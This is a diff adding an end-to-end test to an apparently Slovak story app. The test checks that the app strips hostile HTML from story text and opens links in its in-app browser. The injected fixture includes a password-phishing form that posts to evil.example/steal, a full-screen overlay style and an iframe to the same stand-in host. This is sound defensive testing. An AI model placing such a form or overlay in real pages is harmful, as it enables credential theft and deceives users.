@@ -95,3 +95,33 @@ for (const device of devices) {
     });
   });
 }
+
+test('a hostile story text loses its forms, styles and frames, and its links open in the in-app browser', async ({
+  page,
+  request,
+}) => {
+  const user = await createUser(request, { ...withBodyData, sync_method: 'DISABLED' }, 'hostile');
+  await signIn(page, request, user);
+  const story = (await stories(request, 0))[0];
+  await page.route(new RegExp(`/api/v1/stories/${story.id}$`), async (route) => {
+    const answer = await route.fetch();
+    const wire = await answer.json();
+    wire.story = [
+      '<p>Pomôžte Anne</p>',
+      '<form action="https://evil.example/steal"><input name="heslo" placeholder="Heslo"><button>Odoslať</button></form>',
+      '<p style="position:fixed;inset:0;z-index:99999;background:red">prekrytie</p>',
+      '<iframe src="https://evil.example/"></iframe>',
+      '<a href="https://www.movena.sk/pribeh">viac o Anne</a>',
+    ].join('');
+    await route.fulfill({ response: answer, json: wire });
+  });
+  await openApp(page, `/story/${story.id}/detail`, 'ios');
+  await dismissSplash(page);
+
+  const text = page.locator('.mova-story__text');
+  await expect(text).toContainText('Pomôžte Anne');
+  await expect(text.locator('form, input, button, iframe, [style]')).toHaveCount(0);
+  await text.getByText('viac o Anne').click();
+  await expect(page.locator('iframe[src="https://www.movena.sk/pribeh"]')).toBeAttached();
+  await expectPath(page, `/story/${story.id}/detail`);
+});
